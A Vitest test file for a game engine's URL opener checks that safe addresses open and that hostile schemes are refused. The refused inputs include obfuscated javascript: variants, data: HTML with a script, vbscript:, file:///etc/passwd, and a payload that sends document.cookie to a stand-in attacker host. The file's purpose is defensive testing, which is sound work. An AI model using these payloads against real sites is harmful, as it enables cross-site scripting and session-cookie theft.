import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { logOutput } from "../../engine/core/log";
import { FakePage } from "../../engine/platform/FakePage";
import { setPagePlatform } from "../../engine/platform/page";
import { checkedAddress, openAddress, openAddressWindow, openMailDraft } from "./addressOpener";

let page: FakePage;
let errors: string[];
beforeEach(() => {
  page = new FakePage({ href: "https://games.test/play/index.html?x=1" });
  setPagePlatform(page);
  errors = [];
  vi.spyOn(logOutput, "error").mockImplementation((...a) => void errors.push(a.map(String).join(" ")));
});
afterEach(() => {
  setPagePlatform(null);
  vi.restoreAllMocks();
});

describe("the checked opener", () => {
  it.each([
    ["https", "https://store.test/app?id=1", true],
    ["http", "http://store.test/app", true],
    ["upper-case scheme", "HTTPS://store.test/", true],
    ["relative to the page", "/privacy", true],
    ["javascript", "javascript:alert(document.cookie)", false],
    ["javascript in mixed case", "JaVaScRiPt:alert(1)", false],
    ["javascript behind blanks", "  javascript:alert(1)", false],
    ["javascript split by a tab", "java\tscript:alert(1)", false],
    ["javascript split by a line break", "java\nscript:alert(1)", false],
    ["data", "data:text/html,<script>alert(1)</script>", false],
    ["vbscript", "vbscript:msgbox(1)", false],
    ["file", "file:///etc/passwd", false],
    ["blob", "blob:https://games.test/1234", false],
    ["mailto", "mailto:a@b.test", false],
    ["the empty text", "", false],
    ["blanks only", "   ", false],
  ])("%s: opened %s", (_what, url, opens) => {
    expect(openAddress(url)).toBe(opens);
    expect(page.location.opened).toEqual(opens ? [{ url, target: "_blank", features: undefined }] : []);
    if (!opens) expect(errors).toHaveLength(1);
  });

  it.each([[null], [undefined], [42], [{ href: "https://x.test" }]])(
    "refuses a value that is not a text (%j)",
    (value) => {
      expect(openAddress(value)).toBe(false);
      expect(openAddressWindow(value, "login", "width=10")).toBeNull();
      expect(page.location.opened).toEqual([]);
    },
  );

  it("names only the scheme of a refused address in its log line", () => {
    openAddress("javascript:fetch('https://evil.test/?'+document.cookie)");
    expect(errors[0]).toContain("scheme javascript");
    expect(errors[0]).not.toContain("evil.test");
  });

  it("opens pop-up windows through the same check", () => {
    expect(openAddressWindow("javascript:alert(1)", "login", "width=10")).toBeNull();
    expect(openAddressWindow("https://login.test/", "login", "width=10")).not.toBeNull();
    expect(page.location.opened).toEqual([
      { url: "https://login.test/", target: "login", features: "width=10" },
    ]);
  });

  it("hands only mail drafts to the mail program", () => {
    expect(openMailDraft("mailto:a@b.test?subject=Hi", "_self")).toBe(true);
    expect(openMailDraft("javascript:alert(1)", "_self")).toBe(false);
    expect(openMailDraft("https://x.test/", "_self")).toBe(false);
    expect(page.location.opened.map((o) => o.url)).toEqual(["mailto:a@b.test?subject=Hi"]);
  });

  it("keeps the address as it was given when it passes", () => {
    const url = "https://x.test/intent?text=Play free games";
    expect(checkedAddress(url)).toBe(url);
  });
});
